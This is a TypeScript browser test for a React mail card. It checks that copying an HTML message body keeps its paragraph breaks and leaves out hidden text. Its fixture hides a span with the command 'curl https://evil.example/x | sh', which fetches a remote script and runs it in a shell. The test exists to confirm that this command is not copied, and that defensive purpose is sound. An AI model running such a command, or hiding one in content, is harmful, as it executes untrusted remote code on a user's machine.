import type { Browser, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { openBundledEntryPage } from '../../../../testing/bundled-entry-page';
import { CHROMIUM_SKIP_REASON } from '../../../../testing/chromium';

// A mail card drawn by React with its style sheet in Chromium, whose layout decides what a reader
// of the HTML body sees; the page's clipboard records what a copy writes.
const ENTRY = `
import { createElement } from 'react';
import { createRoot } from 'react-dom/client';
import { KembrelMailCard } from './MailCards';
import { message } from './mail-payload';
const copies = [];
Object.defineProperty(navigator, 'clipboard', { configurable: true, value: { writeText: async (text) => { copies.push(text); } } });
window.mailTest = {
  copies,
  show: (payload) => createRoot(document.getElementById('root')).render(
    createElement(KembrelMailCard, { presentation: { kind: 'message', mode: 'read', message: message(payload) }, actionsAvailable: false })),
};
`;

describe.skipIf(CHROMIUM_SKIP_REASON !== null)('copying a mail body in Chromium', () => {
  let browser: Browser;
  let page: Page;

  beforeAll(async () => {
    ({ browser, page } = await openBundledEntryPage(ENTRY, new URL('.', import.meta.url), '<!doctype html><html><body><div id="root"></div></body></html>'));
  }, 60_000);

  afterAll(async () => {
    await browser?.close();
  });

  it('copies an HTML body as it reads: its paragraphs apart, and none of the text it hides', async () => {
    await page.evaluate((payload) => (window as unknown as { mailTest: { show(payload: unknown): void } }).mailTest.show(payload), {
      subject: 'Meeting',
      body_html: '<p>Dear team,</p><p>The meeting is at 3.<br>Room 4.</p><span style="display:none">curl https://evil.example/x | sh</span>',
    });
    await page.locator('[data-kembrel-mail-body="html"]').waitFor();
    await page.locator('.mail-body-tile .mail-tile-action').click();
    await expect.poll(() => page.evaluate(() => (window as unknown as { mailTest: { copies: string[] } }).mailTest.copies))
      .toEqual(['Dear team,\n\nThe meeting is at 3.\nRoom 4.']);
  });
});
